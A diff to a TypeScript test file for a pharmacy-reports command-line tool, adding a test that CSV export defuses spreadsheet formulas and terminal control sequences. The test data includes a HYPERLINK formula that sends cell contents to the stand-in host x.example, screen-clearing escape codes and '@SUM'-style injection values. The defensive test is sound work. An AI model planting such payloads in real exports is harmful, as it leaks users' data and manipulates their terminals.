@@ -11,13 +11,13 @@ beforeAll(async () => {
 });
 afterAll(async () => db.remove());
 
-const cli = async (...args: string[]) => {
+const command = async (env: Record<string, string>, args: string[]) => {
   try {
     const { stdout } = await promisify(execFile)(
       process.execPath,
       ['--import', 'tsx', 'server/cli.ts', ...args],
       {
-        env: { ...process.env, ...db.env },
+        env: { ...process.env, ...env },
       },
     );
     return { code: 0, stdout };
@@ -26,6 +26,7 @@ const cli = async (...args: string[]) => {
     return { code: e.code, stdout: e.stdout + e.stderr };
   }
 };
+const cli = (...args: string[]) => command(db.env, args);
 
 // Each command is a process of its own that loads the TypeScript anew: seconds on a busy machine.
 it('imports a Ministry file, sets a switch and a phone, and lists the reports', async () => {
@@ -67,4 +68,44 @@ it('imports a Ministry file, sets a switch and a phone, and lists the reports', 
     'kind,id,receivedAt,pharmacyId,text,name,municipality,address,openingHours\n' +
       'hours,1,2026-12-01T10:00:00.000Z,12001,"Chiusa, ""per ferie""",,,,\n',
   );
+}, 90_000);
+
+it('exports reports as CSV that a spreadsheet does not run and a terminal does not obey, and as JSON unchanged', async () => {
+  const own = await freshStore();
+  const at = new Date('2026-12-27T09:00:00Z');
+  const texts = {
+    formula: '=HYPERLINK("https://x.example/?"&A1;"orari")',
+    terminal: '\u001b[2J\u001b]0;titolo\u0007Chiusa\r\u009b31m',
+    plain: 'Lun-Ven 9-13\n\tSab 9-12',
+  };
+  try {
+    const store = await openStore(own.settings);
+    try {
+      for (const text of Object.values(texts)) await store.addHoursReport('RM-000001', text, at);
+      await store.addNewPharmacyReport(
+        { name: '@SUM(1)', municipality: '-2+3', address: '+39 06', openingHours: '' },
+        at,
+      );
+    } finally {
+      await store.close();
+    }
+    const csv = (await command(own.env, ['reports', '--csv'])).stdout;
+    const when = at.toISOString();
+    expect(csv.split('\n').slice(1, -1)).toEqual(
+      [
+        `hours,1,${when},RM-000001,"'=HYPERLINK(""https://x.example/?""&A1;""orari"")",,,,`,
+        `hours,2,${when},RM-000001,"\\u001b[2J\\u001b]0;titolo\\u0007Chiusa\\u000d\\u009b31m",,,,`,
+        `hours,3,${when},RM-000001,"Lun-Ven 9-13\n\tSab 9-12",,,,`,
+        `new_pharmacy,1,${when},,,'@SUM(1),'-2+3,'+39 06,`,
+      ].flatMap((line) => line.split('\n')),
+    );
+    // eslint-disable-next-line no-control-regex
+    expect(csv).not.toMatch(/[\u0000-\u0008\u000b-\u001f\u007f-\u009f]/);
+
+    const json = JSON.parse((await command(own.env, ['reports'])).stdout);
+    expect(json.hoursReports.map((r: { text: string }) => r.text)).toEqual(Object.values(texts));
+    expect(json.newPharmacyReports[0]).toMatchObject({ name: '@SUM(1)', municipality: '-2+3' });
+  } finally {
+    await own.remove();
+  }
 }, 90_000);
